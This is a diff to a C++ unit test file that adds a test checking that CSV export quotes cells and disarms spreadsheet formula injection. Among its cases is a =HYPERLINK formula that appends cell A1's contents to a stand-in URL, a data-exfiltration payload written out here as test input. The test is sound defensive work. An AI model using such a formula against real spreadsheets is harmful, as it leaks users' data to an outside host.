@@ -11,6 +11,7 @@
 
 #include <nlohmann/json.hpp>
 
+#include "util/CsvField.h"
 #include "util/DisplayText.h"
 #include "load/LoadLog.h"
 #include "load/MapPage.h"
@@ -141,6 +142,35 @@ TEST(DisplayedLog, ShowsTheOverrideAsAnEscapeEverywhere) {
             lineShown || (line["call"] == "G4\\u202EZYX" && line["locator"] == "JO\\u202E02AB");
     }
     EXPECT_TRUE(lineShown) << json["check"]["lines"].dump();
+}
+
+// Every CSV text cell: quoted when it holds a separator, inert when a spreadsheet would take it
+// for a formula.
+TEST(CsvField, QuotesAndDisarmsFormulas) {
+    struct Case {
+        const char* text;
+        const char* cell;
+    };
+    const Case cases[] = {
+        {"F6KXX", "F6KXX"},
+        {"", ""},
+        {"a,b", "\"a,b\""},
+        {"say \"hi\"", "\"say \"\"hi\"\"\""},
+        {"two\nlines", "\"two\nlines\""},
+        {"=HYPERLINK(\"http://x/?\"&A1,\"clic\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\""},
+        {"=1+2", "'=1+2"},
+        {"+33 1 23", "'+33 1 23"},
+        {"-5", "'-5"},
+        {"-", "-"}, // standard input's name: text to every spreadsheet
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tTAB", "'\tTAB"},
+        {"\rCR", "\"'\rCR\""},
+        {"F6=KXX", "F6=KXX"}, // only the first character makes a formula
+        {"'quoted", "'quoted"},
+    };
+    for (const Case& c : cases) {
+        EXPECT_EQ(CsvField(c.text), c.cell) << c.text;
+    }
 }
 
 } // namespace
